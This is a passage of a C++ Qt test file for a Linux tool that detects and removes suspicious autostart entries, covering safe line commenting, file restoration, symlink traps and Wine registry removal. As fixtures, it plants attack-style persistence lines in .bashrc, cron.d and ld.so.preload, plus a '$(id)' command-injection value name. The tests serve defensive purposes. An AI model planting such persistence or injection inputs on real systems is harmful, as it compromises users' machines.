        QCOMPARE(::access(path.constData(), F_OK), 0);
        // Two polls: the second must not report the same entry again, even though its name is not
        // valid UTF-8.
        f.guard->poll();
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(f.reports().size(), 1);
        QCOMPARE(entry.data, data);
        // Shown with the bytes that are not UTF-8 as \xNN, never as a stand-in character.
        const QString row = f.reports().front();
        QVERIFY2(row.contains(visibleFileName(name)) && row.contains(visibleFileName(dirPath)),
                 qPrintable(row));
        QVERIFY(row.contains(QLatin1String("\\x")));
        QVERIFY(!row.contains(QChar(0xFFFD)));
        // The journal gets the bytes.
        QCOMPARE(journal.size(), std::size_t(1));
        // encodeFileName turns the journal's text fields back into the original bytes, which must
        // contain the name.
        const QByteArray sent =
            encodeFileName(journal.front().entryName) + '\n' + encodeFileName(journal.front().entryLocation);
        QVERIFY2(sent.contains(name), sent.constData());
        // JournalSender::entry built from the report row and these fields must also carry the raw
        // name bytes.
        QVERIFY(QByteArray(JournalSender::entry(1, QStringLiteral("Virus-Guard"), row, journal.front()))
                    .contains(name));

        // Removed, then put back, under the same bytes.
        const AutoStartRemoval removed =
            f.guard->sources().at(std::size_t(entry.source - 1))->remove(entry.item, {});
        QCOMPARE(removed.status, AutoStartRemoval::Removed);
        // File entries are moved away and can be restored. Line entries are commented out in
        // place.
        if (entry.item.kind == AutoStartItem::Kind::File) {
            QVERIFY(::access(path.constData(), F_OK) != 0);
            QCOMPARE(AutoStartFiles::restore(removed.keptAt).status, AutoStartRemoval::Removed);
            QCOMPARE(::access(path.constData(), F_OK), 0);
            QCOMPARE(readRaw(path), contents);
        } else {
            QVERIFY(readRaw(path).startsWith("# Removed by Tarvolt on "));
        }
        f.closeAndPoll();
        // A restored file comes back as a new entry, so it is shown a second time. A commented-out
        // line does not.
        QCOMPARE(f.presenter.shown(), entry.item.kind == AutoStartItem::Kind::File ? 2 : 1);
        // QTemporaryDir cannot remove names it cannot decode.
        f.runElsewhere(QStringLiteral("rm -rf \"$ROOT\""));
    }

    // The same line more than once in a place is one entry; Remove turns
    // every copy into a comment, and says so when a copy is still there.
    void removeEveryCopy_data()
    {
        QTest::addColumn<bool>("cron");
        QTest::newRow("shell start file") << false;
        QTest::newRow("cron.d file") << true;
    }
    void removeEveryCopy()
    {
        QFETCH(bool, cron);
        Fixture f;
        const QString file = cron ? f.places.cronD + QStringLiteral("/job") : f.bashrc();
        const QByteArray line = cron ? "@reboot root /tmp/.b" : "nohup /tmp/.b &";
        // When the cron.d job file does not exist yet, it starts empty; .bashrc keeps its seeded
        // lines.
        const QByteArray before = f.read(file) == "<unreadable>" ? QByteArray() : f.read(file);
        f.write(file, before);
        f.start();
        // The same line is added twice, plus once more with blanks around it. All three trim to
        // one text, so they make one entry.
        f.runElsewhere(QStringLiteral("for i in 1 2; do echo '%1' >> '%2'; done; echo '  %1 ' >> '%2'")
                           .arg(QString::fromLatin1(line), file));
        f.guard->poll();
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        const QByteArray mark =
            "# Removed by Tarvolt on " + QDate::currentDate().toString(Qt::ISODate).toLatin1() + ": ";
        // Every copy gets the marker, and the blanks of the third copy stay after the marker.
        QCOMPARE(f.read(file), before + mark + line + '\n' + mark + line + '\n' + mark + "  " + line + " \n");
        // One success row for the one entry, even though three lines changed.
        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 1);
        f.closeAndPoll();
        QCOMPARE(f.presenter.shown(), 1);

        // A copy written again between the report and the check after the
        // edit: the removal is not claimed.
        f.write(file, before + line + '\n');
        f.guard->poll();
        QCOMPARE(f.presenter.shown(), 2);
        const VirusGuardEntry again = f.presenter.entries.back();
        // The hook runs during the edit and puts a new copy in place by rename, so the check that
        // follows still finds the line.
        AutoStartFiles::setEditHook([&] {
            f.write(file + QStringLiteral(".tmp"), line + '\n');
            ::rename(QFile::encodeName(file + QStringLiteral(".tmp")).constData(),
                     QFile::encodeName(file).constData());
        });
        const QString reason = f.guard->RemoveEntry(again);
        // Resets the hook so later removals are not affected.
        AutoStartFiles::setEditHook(nullptr);
        // The reason says the line is still there, and no second success row is added.
        QVERIFY2(reason.contains(QStringLiteral("still")), qPrintable(reason));
        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 1);
        QVERIFY(
            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
    }

    void refusedOnReadOnlyPlace_data()
    {
        QTest::addColumn<bool>("file");
        QTest::addColumn<bool>("fileWritable"); // only the directory is read-only
        QTest::newRow("file entry of a read-only directory") << true << false;
        QTest::newRow("line of a read-only file") << false << false;
        // The file could be rewritten in place, but a kill during that would
        // leave it cut short: it is not touched.
        QTest::newRow("line of a writable file in a read-only directory") << false << true;
    }
    void refusedOnReadOnlyPlace()
    {
        QFETCH(bool, file);
        QFETCH(bool, fileWritable);
        Fixture f;
        f.start();
        // A file entry uses the system XDG autostart directory; a line entry uses the directory of
        // ld.so.preload.
        const QString dir = file ? f.places.configDirs.first() + QStringLiteral("/autostart")
                                 : QFileInfo(f.places.ldSoPreload).absolutePath();
        const QString path = file ? dir + QStringLiteral("/sys.desktop") : f.places.ldSoPreload;
        f.write(path, file ? "[Desktop Entry]\nExec=sys\n" : "/lib/libroot.so\n");
        const QByteArray before = f.read(path);
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        // The directory is made read-only after the poll, so the entry is found but cannot be
        // removed.
        QVERIFY(setReadOnly(dir, true));
        if (!fileWritable)
            QVERIFY(setReadOnly(path, true));
        const QString reason = f.guard->RemoveEntry(entry);
        // Write access is given back before the checks, so a failing check still leaves a tree
        // that can be deleted.
        if (!fileWritable)
            QVERIFY(setReadOnly(path, false));
        QVERIFY(setReadOnly(dir, false));
        if (fileWritable)
            QVERIFY2(reason.endsWith(QStringLiteral("cannot be replaced safely; nothing was changed")),
                     qPrintable(reason));
        QVERIFY2(reason.startsWith(QStringLiteral("You do not have the right to change")),
                 qPrintable(reason));
        // Whatever the refusal, the file's bytes are unchanged.
        QCOMPARE(f.read(path), before);
        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 0);
        // The failure row ends with the same reason that RemoveEntry returned.
        QVERIFY(f.env.texts().last().endsWith(QStringLiteral(" | Reason: ") + reason));
        // Still there and not in the baseline: reported again once the alert is gone.
        f.env.alert.release(f.presenter.tickets.front());
        f.guard->poll();
        // The refused entry stays out of the baseline, so it is shown again once its alert is
        // released.
        QCOMPARE(f.presenter.shown(), 2);
    }

    // A removal killed at any moment leaves the file whole: the old one or
    // the new one, never one cut short or empty. Where the file cannot be
    // replaced (its directory is read-only) it is never touched at all.
    void killedRemovalLeavesFileWhole_data()
    {
        QTest::addColumn<bool>("readOnlyDir");
        QTest::newRow("writable directory") << false;
        QTest::newRow("read-only directory, writable file") << true;
    }
    void killedRemovalLeavesFileWhole()
    {
        QFETCH(bool, readOnlyDir);
        QTemporaryDir dir;
        const QString file = dir.filePath(QStringLiteral(".profile"));
        // Big enough that writing it takes a while: a kill lands in the middle.
        QByteArray text;
        // 40 pairs of lines: a 32 KiB comment and an entry, about 1.3 MB, so a kill can land while
        // the file is being written.
        constexpr int kLines = 40;
        for (int i = 0; i < kLines; ++i) {
            // The first two bytes become "# ", so each padding line is a comment starting "# xxx".
            text += QByteArray(32 * 1024, 'x').replace(0, 2, "# ") + '\n';
            text += "nohup /tmp/.e" + QByteArray::number(i) + " &\n";
        }
        Fixture::write(file, text);
        if (readOnlyDir)
            QVERIFY(setReadOnly(dir.path(), true));
        // Restores write access in its destructor, even if a QVERIFY returns early, so the
        // temporary dir can be removed.
        struct Unlock
        {
            QString dir;
            bool on;
            ~Unlock()
            {
                if (on)
                    setReadOnly(dir, false);
            }
        } unlock{dir.path(), readOnlyDir};

        qint64 size = text.size();
        int kills = 0;
        int finished = 0;
        // Each round lets it run a little longer; the last one lets it finish.
        constexpr int kKillRounds = 40;
        // Runs until the remover finishes unkilled, with at most 41 rounds.
        for (int round = 0; round <= kKillRounds && finished == 0; ++round) {
            QProcess remover;
            remover.start(QStringLiteral(VG_REMOVE_LOOP),
                          {file, QStringLiteral("nohup /tmp/.e"), QString::number(kLines)});
            QVERIFY(remover.waitForStarted());
            // The wait grows by 8 ms each round: round 0 waits 2 ms, round 39 waits 314 ms, and
            // round 40 waits up to 120 s so it can finish.
            if (remover.waitForFinished(round < kKillRounds ? 2 + round * 8 : 120000)) {
                ++finished;
            } else {
                ::kill(pid_t(remover.processId()), SIGKILL);
                ++kills;
                QVERIFY(remover.waitForFinished(10000));
            }
            const QByteArray now = Fixture::read(file);
            // Commenting out a line only adds bytes, so the file may never shrink between rounds;
            // a shorter file would mean a cut one.
            QVERIFY2(
                now.size() >= size,
                qPrintable(
                    QStringLiteral("round %1: %2 bytes, %3 before").arg(round).arg(now.size()).arg(size)));
            // With a read-only directory the file is never touched, so it must equal the original
            // bytes exactly.
            if (readOnlyDir)
                QCOMPARE(now, text);
            else
                QVERIFY(now.startsWith("# xxx"));
            // The size after this round is the floor for the next one.
            size = now.size();
        }
        // Both outcomes must occur: at least one kill mid-run and one complete run.
        QVERIFY2(kills > 0 && finished > 0,
                 qPrintable(QStringLiteral("%1 kills, %2 finished").arg(kills).arg(finished)));
        // After a complete run in a writable directory, no entry line is left uncommented.
        if (!readOnlyDir)
            QVERIFY(!Fixture::read(file).contains("\nnohup /tmp/.e"));
    }

    void wineRemoval()
    {
        Fixture f;
        const QString userReg = f.places.winePrefix + QStringLiteral("/user.reg");
        f.start();
        // The value name holds quotes and $(id). It must reach wine as one argument, unexpanded by
        // any shell.
        f.write(userReg, wineFile("[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1\n"
                                  "\"Evil \\\"one\\\" $(id)\"=\"evil.exe\"\n"));
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.name, QStringLiteral("Evil \"one\" $(id)"));

        // No wine on PATH: said so, nothing removed.
        QCOMPARE(f.guard->RemoveEntry(entry),
                 QStringLiteral("Wine is not installed (no wine program on PATH)"));
        QVERIFY(f.env.texts().last().endsWith(
            QLatin1String("| Reason: Wine is not installed (no wine program on PATH)")));

        // A wine that records its arguments, one a line, and its prefix.
        const QString args = f.env.dir.filePath(QStringLiteral("wine-args"));
        // The fake wine records WINEPREFIX first, then each argument on its own line, so the exact
        // argv can be checked.
        f.write(f.places.path + QStringLiteral("/wine"),
                "#!/bin/sh\necho \"$WINEPREFIX\" > '" + QFile::encodeName(args) +
                    "'\nfor a in \"$@\"; do echo \"$a\"; done >> '" + QFile::encodeName(args) + "'\n");
        QFile::setPermissions(f.places.path + QStringLiteral("/wine"), QFile::ReadOwner | QFile::ExeOwner);
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        // Wine runs without blocking the caller, so the success row appears later.
        QTRY_VERIFY(
            f.env.texts().last().startsWith(QLatin1String("Sucessfully removed suspicious Registry entry.")));
        // The prefix is the one watched, and the value name arrives exactly as shown, $(id)
        // included.
        QCOMPARE(f.read(args),
                 QFile::encodeName(f.places.winePrefix) +
                     "\nreg\ndelete\nHKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run\n/v\n"
                     "Evil \"one\" $(id)\n/f\n");

        // A wine that fails: the row says so.
        f.write(f.places.path + QStringLiteral("/wine"),
                "#!/bin/sh\necho 'reg: access denied' >&2\nexit 1\n");
        // RemoveEntry returns empty once wine is started. The failure, with exit code and stderr,
        // only shows in the later row.
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        QTRY_VERIFY(
            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
        QVERIFY(f.env.texts().last().endsWith(
            QLatin1String("| Reason: wine reg delete ended with exit code 1: reg: access denied")));
    }

    // Remove acts on the value the alert showed, or refuses: wine reg is
    // never given a name that would reach another value, nor run for a value
    // that changed since the alert.
    void wineRemovalRefused_data()
    {
        QTest::addColumn<QByteArray>("before");
        QTest::addColumn<QByteArray>("added");
        QTest::addColumn<QByteArray>("later"); // the key's values by the time of Remove
        QTest::addColumn<QString>("name");
        QTest::addColumn<QString>("reason");
        // "Keep1\0hidden" is 12 units long and needs the explicit length. A name with a NUL is
        // refused rather than passed to wine.
        QTest::newRow("NUL in the name")
            << QByteArray("\"Keep1\"=\"C:\\\\keep1.exe\"\n")
            << QByteArray("\"Keep1\\0hidden\"=\"C:\\\\evil-nul.exe\"\n") << QByteArray()
            << QStringView(u"Keep1\0hidden", 12).toString()
            << QStringLiteral("Wine cannot name this value: its name holds a NUL character");
        // A lone surrogate in the name is refused; the existing "Keep" value with U+FFFD is not
        // the one removed.
        QTest::newRow("lone surrogate in the name")
            << QByteArray("\"Keep\\xfffd\"=\"C:\\\\keep.exe\"\n")
            << QByteArray("\"Keep\\xd800\"=\"C:\\\\evil.exe\"\n") << QByteArray()
            << QStringView(u"Keep\xD800", 5).toString()
            << QStringLiteral("Wine cannot name this value: its name holds a lone surrogate");
        QTest::newRow("data changed") << QByteArray() << QByteArray("\"Upd\"=\"C:\\\\up.exe\"\n")
                                      << QByteArray("\"Upd\"=\"C:\\\\other.exe\"\n") << QStringLiteral("Upd")
                                      << QStringLiteral("The value has changed since it was reported");
        QTest::newRow("gone") << QByteArray() << QByteArray("\"Upd\"=\"C:\\\\up.exe\"\n")
                              << QByteArray("\"Other\"=\"x\"\n") << QStringLiteral("Upd")
                              << QStringLiteral("The value is no longer in ");
        // Wine value names are looked up without regard to case, so a second value differing only
        // in case makes the name ambiguous.
        QTest::newRow("same name in other letter case")
            << QByteArray() << QByteArray("\"Dup\"=\"C:\\\\a.exe\"\n")
            << QByteArray("\"Dup\"=\"C:\\\\a.exe\"\n\"DUP\"=\"C:\\\\b.exe\"\n") << QStringLiteral("Dup")
            << QStringLiteral("Wine cannot tell this value from another of the same name");
    }
    void wineRemovalRefused()
    {
        QFETCH(QByteArray, before);
        QFETCH(QByteArray, added);
        QFETCH(QByteArray, later);
        QFETCH(QString, name);
        QFETCH(QString, reason);
        Fixture f;
        const QString userReg = f.places.winePrefix + QStringLiteral("/user.reg");
        const QByteArray header = "[Software\\\\Microsoft\\\\Windows\\\\CurrentVersion\\\\Run] 1\n";
        // The "before" values are written before start and go into the baseline; only "added" is
        // reported.
        f.write(userReg, wineFile(header + before));
        f.start();
        f.write(userReg, wineFile(header + before + added));
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.name, name);
        // When "later" is given, the key's values are replaced before Remove, so the check sees
        // the changed state.
        if (!later.isEmpty())
            f.write(userReg, wineFile(header + before + later));
        const QString args = f.fakeWine();
        const QString said = f.guard->RemoveEntry(entry);
        QVERIFY2(said.startsWith(reason), qPrintable(said));
        // Waits briefly, then checks that the recording wine never ran.
        QTest::qWait(50);
        QVERIFY(!QFile::exists(args));
        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 0);
        QVERIFY(
            f.env.texts().last().startsWith(QLatin1String("Unable to remove suspicious Registry entry.")));
        // Terminate/Remove refuses the same way.
        QVERIFY(!f.guard->DeleteEntry(entry));
        QTest::qWait(50);
        QVERIFY(!QFile::exists(args));
    }

    // ~/.bashrc made a link to another file: Remove changes neither; the
    // refused entry does not hold back a later one of the same place, and is
    // reported again after it.
    void linkedStartFileRefusedAndHoldsNothingBack()
    {
        Fixture f;
        f.start();
        const QString keys = f.places.home + QStringLiteral("/.ssh/authorized_keys");
        const QByteArray key = "ssh-ed25519 AAAAC3NzaC1lZDI1NTE5AAAAIKey user@host\n";
        f.write(keys, key);
        QVERIFY(QFile::remove(f.bashrc()));
        // .bashrc becomes a symlink to authorized_keys, so the line read through it is the key
        // line.
        QVERIFY(QFile::link(keys, f.bashrc()));
        f.write(f.places.home + QStringLiteral("/.bash_profile"), "nohup /tmp/.later &\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.data, QString::fromLatin1(key.trimmed()));
        const QString reason = f.guard->RemoveEntry(entry);
        // Remove refuses with a reason naming both the link and its target. Neither file is
        // changed.
        QVERIFY2(reason.startsWith(f.bashrc() + QStringLiteral(" is a link to ") + keys), qPrintable(reason));
        QCOMPARE(f.read(keys), key);
        QCOMPARE(QFileInfo(f.bashrc()).symLinkTarget(), keys);
        QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 0);
        f.closeAndPoll();
        // After the refused alert closes, the later .bash_profile entry is shown next.
        QCOMPARE(f.presenter.shown(), 2);
        QCOMPARE(f.presenter.entries.back().data, QStringLiteral("nohup /tmp/.later &"));
        f.guard->IgnoreEntry(f.presenter.entries.back());
        f.closeAndPoll();
        // Once that one is ignored, the refused entry, still not in the baseline, is shown a third
        // time.
        QCOMPARE(f.presenter.shown(), 3);
        QCOMPARE(f.presenter.entries.back().data, entry.data);
    }

    // A name too long to be kept with its record is kept shortened; the entry
    // after it is reported next.
    void longNameKeptThenNextEntry()
    {
        Fixture f;
        f.start();
        // 242 letters plus ".desktop" is 250 bytes. With a time stamp prefix and ".from" added it
        // would pass the usual 255-byte name limit.
        const QString longName = QString(242, QLatin1Char('a')) + QStringLiteral(".desktop");
        QCOMPARE(QFile::encodeName(longName).size(), 250);
        f.write(f.autostart() + QLatin1Char('/') + longName, "[Desktop Entry]\nExec=/opt/long\n");
        f.write(f.autostart() + QStringLiteral("/b.desktop"), "[Desktop Entry]\nExec=/opt/b\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(entry.name, longName);
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        QVERIFY(!QFile::exists(f.autostart() + QLatin1Char('/') + longName));
        const QStringList kept = QDir(f.places.removedDir).entryList(QDir::Files);
        QCOMPARE(kept.size(), 2);
        // One of the two kept files is the .from record; the other is the kept copy.
        const QString keptName = kept.at(kept.at(0).endsWith(QLatin1String(".from")) ? 1 : 0);
        // The shortened kept name plus ".from" (5 bytes) fits in 255 bytes.
        QVERIFY(QFile::encodeName(keptName).size() + 5 <= 255);
        const QString keptAt = f.places.removedDir + QLatin1Char('/') + keptName;
        QCOMPARE(f.read(keptAt), QByteArray("[Desktop Entry]\nExec=/opt/long\n"));
        // The record still holds the full original path, so restoring it gives back the long name.
        QVERIFY(f.read(keptAt + QStringLiteral(".from"))
                    .startsWith(
                        QByteArray(QFile::encodeName(f.autostart() + QLatin1Char('/') + longName) + '\n')));
        QVERIFY(f.env.texts().last().endsWith(QStringLiteral(" | Kept in: ") + keptAt));
        f.closeAndPoll();
        QCOMPARE(f.presenter.shown(), 2);
        // The shortened name does not stop the entry after it from being reported.
        QCOMPARE(f.presenter.entries.back().name, QStringLiteral("b.desktop"));
    }

    // A line is found for removal by its exact bytes, whatever blanks it holds.
    void lineWithUnicodeBlanks_data()
    {
        QTest::addColumn<bool>("cron");
        QTest::addColumn<QString>("line");
        QTest::newRow("leading U+00A0") << false << QStringLiteral("\u00a0nohup /tmp/.a &");
        QTest::newRow("trailing U+3000") << false << QStringLiteral("nohup /tmp/.b &\u3000");
        QTest::newRow("leading U+0085") << false << QStringLiteral("\u0085/tmp/.c");
        QTest::newRow("trailing U+2028, spaces") << false << QStringLiteral("  /tmp/.d \u2028 ");
        QTest::newRow("cron line, U+00A0 and U+3000")
            << true << QStringLiteral("\u00a0@reboot /tmp/.e\u3000");
    }
    void lineWithUnicodeBlanks()
    {
        QFETCH(bool, cron);
        QFETCH(QString, line);
        Fixture f;
        const QString file = cron ? f.places.cronD + QStringLiteral("/job") : f.bashrc();
        const QByteArray before = cron ? QByteArray("0 1 * * * root /bin/true\n") : f.read(file);
        f.write(file, before);
        f.start();
        // The added line ends in CRLF and is followed by a copy of the earlier lines, so the match
        // must be exact on its bytes.
        f.write(file, before + line.toUtf8() + "\r\n" + before);
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        QCOMPARE(f.guard->RemoveEntry(entry), QString());
        const QByteArray day = QDate::currentDate().toString(Qt::ISODate).toLatin1();
        // Only the marker is inserted; the Unicode blanks and the CR stay as they were.
        QCOMPARE(f.read(file),
                 before + "# Removed by Tarvolt on " + day + ": " + line.toUtf8() + "\r\n" + before);
    }

    // removed/ and its records are never written through a link, nor kept
    // in a directory that is a link or someone else's.
    void plantedLinksInRemoved_data()
    {
        QTest::addColumn<QString>("plant");
        QTest::addColumn<QString>("reason"); // empty: removed, under another name
        QTest::newRow("records planted as links") << QStringLiteral("records") << QString();
        QTest::newRow("removed/ is a link") << QStringLiteral("removed") << QStringLiteral(" is a link");
        QTest::newRow("tarvolt/ is a link") << QStringLiteral("tarvolt") << QStringLiteral(" is a link");
        QTest::newRow("removed/ is someone else's")
            << QStringLiteral("owner") << QStringLiteral(" does not belong to you");
    }
    void plantedLinksInRemoved()
    {
        QFETCH(QString, plant);
        QFETCH(QString, reason);
        // Handing a directory to uid 4242 needs root, so that row is skipped otherwise.
        if (plant == QLatin1String("owner") && ::geteuid() != 0)
            QSKIP("giving a directory to another user needs root");
        Fixture f;
        f.start();
        const QString victim = f.places.home + QStringLiteral("/.ssh/authorized_keys");
        // 1900 bytes of 'k': any write through a planted link would change this file.
        const QByteArray key(1900, 'k');
        f.write(victim, key);
        const QString elsewhere = f.places.home + QStringLiteral("/elsewhere");
        QVERIFY(QDir().mkpath(elsewhere));
        const QString removed = f.places.removedDir;
        const QString tarvolt = QFileInfo(removed).absolutePath();
        if (plant == QLatin1String("records")) {
            QVERIFY(QDir().mkpath(removed));
            // The record of every name the next seconds could give, as a link to the victim.
            const QDateTime now = QDateTime::currentDateTime();
            // Covers five seconds of yyyyMMdd-HHmmss stamps and the -2- variant, so any record
            // name the removal might pick is already a link to the victim.
            for (int s = 0; s < 5; ++s) {
                const QString stamp = now.addSecs(s).toString(QStringLiteral("yyyyMMdd-HHmmss"));
                for (const QString& kept : QStringList{stamp + QStringLiteral("-x.desktop"),
                                                       stamp + QStringLiteral("-2-x.desktop")}) {
                    QVERIFY(QFile::link(victim, removed + QLatin1Char('/') + kept + QStringLiteral(".from")));
                }
            }
        } else if (plant == QLatin1String("removed")) {
            QVERIFY(QDir().mkpath(tarvolt));
            QVERIFY(QFile::link(elsewhere, removed));
        } else if (plant == QLatin1String("tarvolt")) {
            QVERIFY(QDir().mkpath(QFileInfo(tarvolt).absolutePath()));
            QVERIFY(QFile::link(elsewhere, tarvolt));
        } else {
            QVERIFY(QDir().mkpath(removed));
            QCOMPARE(::chown(QFile::encodeName(removed).constData(), 4242, 4242), 0);
        }
        const QString entryFile = f.autostart() + QStringLiteral("/x.desktop");
        f.write(entryFile, "[Desktop Entry]\nExec=/opt/x\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        const QString said = f.guard->RemoveEntry(entry);
        // In every row the victim keeps its bytes and the link target directory stays empty.
        QCOMPARE(f.read(victim), key);
        QVERIFY(QDir(elsewhere).isEmpty());
        if (reason.isEmpty()) {
            QCOMPARE(said, QString());
            QVERIFY(!QFileInfo::exists(entryFile));
            const QString row = f.env.texts().last();
            // 12 is the length of " | Kept in: "; the rest of the row is the kept path.
            const QString keptAt = row.mid(row.indexOf(QLatin1String(" | Kept in: ")) + 12);
            QVERIFY(!QFileInfo(keptAt).isSymLink());
            QCOMPARE(f.read(keptAt), QByteArray("[Desktop Entry]\nExec=/opt/x\n"));
            // The kept copy and its record are plain files, not the planted links; the removal
            // picked another name.
            QVERIFY(!QFileInfo(keptAt + QStringLiteral(".from")).isSymLink());
        } else {
            QVERIFY2(said.contains(reason), qPrintable(said));
            QCOMPARE(f.read(entryFile), QByteArray("[Desktop Entry]\nExec=/opt/x\n"));
            QCOMPARE(f.env.texts().filter(QStringLiteral("Sucessfully removed")).size(), 0);
        }
    }

    // removed/ on another file system: a file is copied, a link kept as a
    // link, and the entry is gone from its place.
    void moveAcrossFileSystems()
    {
        Fixture f;
        // /dev/shm is usually a separate memory file system, so a rename into it cannot work and a
        // copy is needed.
        QTemporaryDir other(QStringLiteral("/dev/shm/tarvolt-test-XXXXXX"));
        struct stat here;
        struct stat there;
        if (!other.isValid() || ::stat(QFile::encodeName(f.env.dir.path()).constData(), &here) != 0 ||
            ::stat(QFile::encodeName(other.path()).constData(), &there) != 0 || here.st_dev == there.st_dev)
            QSKIP("no second file system at /dev/shm");
        const QString removedDir = other.path() + QStringLiteral("/tarvolt/removed");
        const QString file = f.autostart() + QStringLiteral("/x.desktop");
        const QString link = f.autostart() + QStringLiteral("/y.desktop");
        f.write(file, "[Desktop Entry]\nExec=/opt/x\n");
        QVERIFY(QFile::link(file, link));
        // A symlink moved across file systems stays a symlink pointing at the same target.
        const AutoStartRemoval linkMoved = AutoStartFiles::moveAway(link, removedDir);
        QCOMPARE(linkMoved.status, AutoStartRemoval::Removed);
        QCOMPARE(QFileInfo(linkMoved.keptAt).symLinkTarget(), file);
        QVERIFY(!QFileInfo(link).isSymLink());
        const AutoStartRemoval fileMoved = AutoStartFiles::moveAway(file, removedDir);
        QCOMPARE(fileMoved.status, AutoStartRemoval::Removed);
        QCOMPARE(f.read(fileMoved.keptAt), QByteArray("[Desktop Entry]\nExec=/opt/x\n"));
        QVERIFY(!QFileInfo::exists(file));
        QVERIFY(f.read(fileMoved.keptAt + QStringLiteral(".from"))
                    .startsWith(QByteArray(QFile::encodeName(file) + '\n')));
        // No temporary or partial files are left in the autostart directory after the copies.
        QCOMPARE(QDir(f.autostart())
                     .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot),
                 QStringList());
    }

    // An entry file swapped for another between the alert and Remove stays
    // where it is: the row would show the old one's data.
    void swappedFileNotMoved()
    {
        Fixture f;
        f.start();
        const QString file = f.autostart() + QStringLiteral("/x.desktop");
        f.write(file, "[Desktop Entry]\nExec=/opt/x\n");
        f.guard->poll();
        const VirusGuardEntry entry = f.only();
        // The file is replaced by rename with different data, so it is no longer the one that was
        // reported.
        f.runElsewhere(
            QStringLiteral("printf '[Desktop Entry]\\nExec=/opt/evil\\n' > '%1.new' && mv '%1.new' '%1'")
                .arg(file));
        const QString reason = f.guard->RemoveEntry(entry);
        QVERIFY2(reason.contains(QLatin1String("has changed since it was reported")), qPrintable(reason));
        QCOMPARE(f.read(file), QByteArray("[Desktop Entry]\nExec=/opt/evil\n"));
        // Nothing is moved into removedDir when the file has changed.
        QVERIFY(QDir(f.places.removedDir).entryList(QDir::Files).isEmpty());
        // Reported again, with what it reads now.
        f.closeAndPoll();
        // The new content is reported with what it reads now.
        QCOMPARE(f.presenter.entries.back().data, QStringLiteral("/opt/evil"));
    }

    // A line removal keeps the file's extended attributes and changes no
    // other name of the file (a hard link).
    void lineRemovalKeepsAttributesAndLinks()
    {
        Fixture f;
        f.start();
        const QByteArray native = QFile::encodeName(f.bashrc());
        // Skipped where the file system does not accept user extended attributes.
        if (::setxattr(native.constData(), "user.tarvolt", "kept", 4, 0) != 0)
            QSKIP("no user extended attributes on this file system");
        const QString other = f.places.home + QStringLiteral("/other-name");
        // A hard link gives the same file a second name, so it shows whether the edit changed the
        // file in place.
        QVERIFY(::link(native.constData(), QFile::encodeName(other).constData()) == 0);
        f.runElsewhere(QStringLiteral("echo '/tmp/.x &' >> '%1'").arg(f.bashrc()));
        const QByteArray before = f.read(f.bashrc());
        f.guard->poll();
        QCOMPARE(f.guard->RemoveEntry(f.only()), QString());
        char value[16] = {};
        // The attribute is still on .bashrc after the edit, with its 4 bytes intact.
        QCOMPARE(::getxattr(native.constData(), "user.tarvolt", value, sizeof value), ssize_t(4));
        QCOMPARE(QByteArray(value), QByteArray("kept"));
        // The other name keeps the old bytes: the edited file replaced only the .bashrc name.
        QCOMPARE(f.read(other), before);
        QVERIFY(f.read(f.bashrc()).contains("# Removed by Tarvolt on "));
    }

    // What crontab -l starts ends with it when it is killed after its time.
    void crontabChildrenEndWithIt()
    {
        Fixture f;
        // With no spool files to read, the guard falls back to running the crontab command.
        for (const QString& file : f.places.crontabFiles)
            QFile::remove(file);
        const QString pidFile = f.env.dir.filePath(QStringLiteral("child.pid"));
        // The fake crontab starts a background sleep, writes its pid, then sleeps in the
        // foreground, so it outlives the timeout.
        f.write(f.places.crontabCommand,
                "#!/bin/sh\nsleep 300 &\necho $! > '" + QFile::encodeName(pidFile) + "'\nsleep 300\n");
        QFile::setPermissions(f.places.crontabCommand, QFile::ReadOwner | QFile::ExeOwner);
        f.start();
        QTRY_VERIFY(!f.read(pidFile).trimmed().isEmpty() && f.read(pidFile) != "<unreadable>");
        const pid_t child = pid_t(f.read(pidFile).trimmed().toInt());
        QVERIFY(child > 0);
        // Reads the state field, which follows ") " in /proc/PID/stat; a zombie 'Z' counts as
        // ended.
        const auto alive = [child] {
            QFile stat(QStringLiteral("/proc/%1/stat").arg(child));
            if (!stat.open(QIODevice::ReadOnly))
                return false;
            const QByteArray text = stat.readAll();
            const qsizetype close = text.lastIndexOf(')');
            return close > 0 && text.mid(close + 2, 1) != "Z";
        };
        // The child wrote its id, so it ran; it must not outlive crontab -l.
        QTRY_VERIFY_WITH_TIMEOUT(!alive(), AutoStartFiles::kCrontabTimeoutMs + 3000);
    }

    void crontabAskedWhenSpoolUnreadable()
    {
        Fixture f;
        for (const QString& file : f.places.crontabFiles)
            QFile::remove(file);
        const QString listing = f.env.dir.filePath(QStringLiteral("crontab.txt"));
        f.write(listing, "0 3 * * * /usr/bin/old\n");
        f.write(f.places.crontabCommand,
                "#!/bin/sh\n[ \"$1\" = -l ] && cat '" + QFile::encodeName(listing) + "'\n");
        QFile::setPermissions(f.places.crontabCommand, QFile::ReadOwner | QFile::ExeOwner);
        f.start();
        // crontab -l's lines are the baseline.
